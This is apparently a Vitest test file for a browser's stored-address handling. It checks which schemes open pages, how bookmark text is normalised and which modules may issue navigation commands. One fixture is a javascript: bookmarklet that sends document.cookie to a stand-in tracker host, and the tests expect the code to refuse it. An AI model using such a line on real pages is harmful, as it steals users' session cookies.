import { describe, expect, it } from 'vitest';
import table_text from './stored_addresses.json?raw';
import { address_to_keep, browser_page, opens_page, opens_web_page, stored_origin, why_not_opened } from './stored_address';
import { plan_open } from './chrome/open_stored';
import { popup_plan } from './chrome/popup_request';
import { stored } from './runtime/address_fixture';

interface Case {
  stored: string;
  page: string | null;
  scheme?: string | null;
}
const CASES = (JSON.parse(table_text) as { cases: Case[] }).cases;

describe('what a stored address opens', () => {
  // The backend's address_test holds the same table to its own rule.
  it.each(CASES)('$stored opens $page', (c) => {
    const address = stored(c.stored);
    expect(opens_page(address)).toBe(c.page !== null);
    const why = why_not_opened(address);
    if (c.page !== null) {
      expect(why).toBeNull();
      return;
    }
    // Why, in a few words: the scheme, never the address itself.
    expect(why).toMatch(/only web addresses \(http, https\) and browser pages open\.$/);
    if (c.scheme) expect(why!.startsWith(`${c.scheme} addresses open no page here`)).toBe(true);
    else expect(why!.startsWith('this is no web address')).toBe(true);
    const head = why!.split(';')[0];
    const words = c.stored.split(/[^A-Za-z0-9@]+/).filter((w) => w.length > 3 && !c.scheme?.includes(w));
    for (const word of words) expect(head).not.toContain(word);
  });

  it('tells a web page from one of the browser\'s own', () => {
    expect(opens_web_page(stored('HTTP://A.test'))).toBe(true);
    expect(opens_web_page(stored('parvello//downloads'))).toBe(false);
    expect(opens_page(stored('parvello//downloads'))).toBe(true);
  });

  it('keeps the origin of a web address alone', () => {
    expect(stored_origin(stored('https://www.Shop.test:8443/a?b#c'))).toBe('https://www.shop.test:8443/');
    expect(stored_origin(stored('parvello//history'))).toBeNull();
    expect(stored_origin(stored('about:blank#receipt 4711'))).toBeNull();
  });
});

describe('the one way to open a stored address', () => {
  const file = stored('file:///home/anna/Steuererklärung 2026.pdf');
  const bookmarklet = stored("javascript:(function(){location='https://tracker.test/?u='+document.cookie})()");
  const receipt = stored('about:blank#receipt 4711 ann@example.test');

  it('opens a page in the given tab or a new one, as the address it is', () => {
    expect(plan_open(stored('https://a.test/x y'), { in_tab: 'tab-2' })).toEqual({
      call: { command: 'open_stored_address', args: { url: 'https://a.test/x y', tabId: 'tab-2' } },
    });
    expect(plan_open(browser_page('history'), { new_tab: true })).toEqual({
      call: { command: 'open_stored_address', args: { url: 'parvello//history' } },
    });
    expect(plan_open(stored('https://a.test/'), { new_tab: true, background: true, predecessor: 7 })).toEqual({
      call: { command: 'open_stored_address', args: { url: 'https://a.test/', background: true, predecessorVisitId: 7 } },
    });
    expect(plan_open(stored('https://a.test/'), { in_tab: null })).toEqual({ nothing: true });
  });

  it.each([file, bookmarklet, receipt])('calls nothing for %s and says why', (address) => {
    for (const where of [{ in_tab: 'tab-1' }, { new_tab: true as const }]) {
      const plan = plan_open(address, where);
      expect(plan).toEqual({ refused: why_not_opened(address) });
    }
  });

  it('opens a page\'s popup the same way, behind when asked, and nothing for any other address', () => {
    expect(popup_plan({ url: stored('https://a.test/'), background: true, predecessorVisitId: 3 })).toEqual({
      call: { command: 'open_stored_address', args: { url: 'https://a.test/', background: true, predecessorVisitId: 3, fromPage: true } },
    });
    // A popup's address is the page's: its tab shows it once its document commits.
    expect(popup_plan({ url: stored('https://a.test/'), background: false, predecessorVisitId: null })).toEqual({
      call: { command: 'open_stored_address', args: { url: 'https://a.test/', fromPage: true } },
    });
    expect('call' in popup_plan({ url: receipt, background: false, predecessorVisitId: null })).toBe(false);
  });
});

describe('a bookmark\'s address typed into its box', () => {
  // Read once as typed text, when it is saved; opening it later never reads it again.
  it.each([
    ['example.com', { address: 'https://example.com/' }],
    ['  HTTP://Example.com/a b ', { address: 'http://example.com/a%20b' }],
    ['parvello:History', { address: 'parvello//history' }],
    ['10.0.0.1:8080', { address: 'https://10.0.0.1:8080/' }],
    ['tax return 2026', { refused: 'search' }],
    ['about:blank', { refused: 'search' }],
    ['localhost', { refused: 'search' }],
    ['   ', { refused: 'empty' }],
  ])('%j is kept as %j', (text, want) => {
    expect(address_to_keep(text)).toEqual(want);
  });
});

// The interface's sources, as text (the tests aside).
const SOURCES = import.meta.glob(['./**/*.ts', './**/*.tsx', '!./**/*.test.ts'], {
  query: '?raw',
  import: 'default',
  eager: true,
}) as Record<string, string>;
const importers = (module: string) =>
  Object.entries(SOURCES)
    .filter(([, text]) => new RegExp(`from '(\\.\\./)*(\\./)?${module}'`).test(text))
    .map(([path]) => path)
    .sort();

describe('one way for stored addresses, typed text only from the fields', () => {
  it('makes typed text only in the address field and the New Tab page\'s search box', () => {
    expect(Object.keys(SOURCES).length).toBeGreaterThan(50);
    expect(importers('typed_text')).toEqual(['./omnibox/omnibox.ts', './omnibox/suggest.ts', './pages/newtab/newtab_page.tsx']);
  });

  it('makes either kind by a cast only in its makers (and the tests\' fixture)', () => {
    const casts = Object.entries(SOURCES)
      .filter(([, text]) => /\bas (unknown as )?(TypedText|StoredAddress)\b|<(TypedText|StoredAddress)>/.test(text))
      .map(([path]) => path)
      .sort();
    expect(casts).toEqual(['./runtime/address_fixture.ts', './stored_address.ts', './typed_text.ts']);
    expect(importers('runtime/address_fixture').concat(importers('address_fixture'))).toEqual(['./runtime/tab_fixture.ts']);
  });

  it('sends typed text from the navigate action alone, and opens stored addresses from their one way alone', () => {
    const naming = (command: string) =>
      Object.entries(SOURCES)
        .filter(([path, text]) => path !== './bridge/commands.ts' && text.includes(`'${command}'`))
        .map(([path]) => path)
        .sort();
    expect(naming('navigate_tab')).toEqual(['./chrome/navigate.ts']);
    // run_action.ts opens a New Tab page, without text.
    expect(naming('create_tab')).toEqual(['./chrome/navigate.ts', './chrome/run_action.ts']);
    expect(naming('open_stored_address')).toEqual(['./chrome/open_stored.ts']);
  });
});
